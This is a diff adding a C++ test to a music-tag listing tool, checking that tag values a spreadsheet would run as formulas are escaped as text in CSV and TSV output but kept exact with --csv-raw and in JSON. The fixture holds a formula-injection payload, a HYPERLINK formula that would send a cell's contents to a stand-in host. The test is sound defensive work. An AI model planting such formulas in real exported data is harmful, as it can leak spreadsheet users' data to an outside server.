@@ -248,6 +248,36 @@ print("ok")
     EXPECT_EQ(check.out, "ok\n") << check.err << csv.out;
 }
 
+// Tags that a spreadsheet would run as formulas: text in CSV and TSV (a leading "'"), exact with
+// --csv-raw and in JSON.
+TEST(RecordsCli, FormulaTagsAreTextInCsvAndTsvUnlessRaw) {
+    TempDir dir;
+    PlaceMp3(Job("=HYPERLINK(\"http://x/?\"&A1)", "-2+3"), dir / "tree/Album/01.mp3");
+    const auto run = [&](std::vector<std::string> options) {
+        std::vector<std::string> args = {"list", "--defaults"};
+        args.insert(args.end(), options.begin(), options.end());
+        args.push_back((dir / "tree").string());
+        const RunResult r = RunCli(args);
+        EXPECT_EQ(r.status, 0) << r.err;
+        return r.out;
+    };
+    const struct {
+        std::vector<std::string> options;
+        std::string cells;
+    } cases[] = {
+        {{"--format", "csv"}, ",\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",'-2+3,"},
+        {{"--format", "csv", "--csv-raw"}, ",\"=HYPERLINK(\"\"http://x/?\"\"&A1)\",-2+3,"},
+        {{"--format", "tsv"}, "\t'=HYPERLINK(\"http://x/?\"&A1)\t'-2+3\t"},
+        {{"--format", "tsv", "--csv-raw"}, "\t=HYPERLINK(\"http://x/?\"&A1)\t-2+3\t"},
+        {{"--format", "json"}, "\"artist\":\"=HYPERLINK(\\\"http://x/?\\\"&A1)\",\"album\":\"-2+3\""},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.options[1] + (c.options.size() > 2 ? " " + c.options[2] : ""));
+        const std::string out = run(c.options);
+        EXPECT_NE(out.find(c.cells), std::string::npos) << out;
+    }
+}
+
 TEST(RecordsCli, OutputFileHoldsTheSameBytesAndABadFormatIsAUsageError) {
     TempDir dir;
     PlaceMp3(Job("Band", "Album"), dir / "tree/Band/01.mp3");
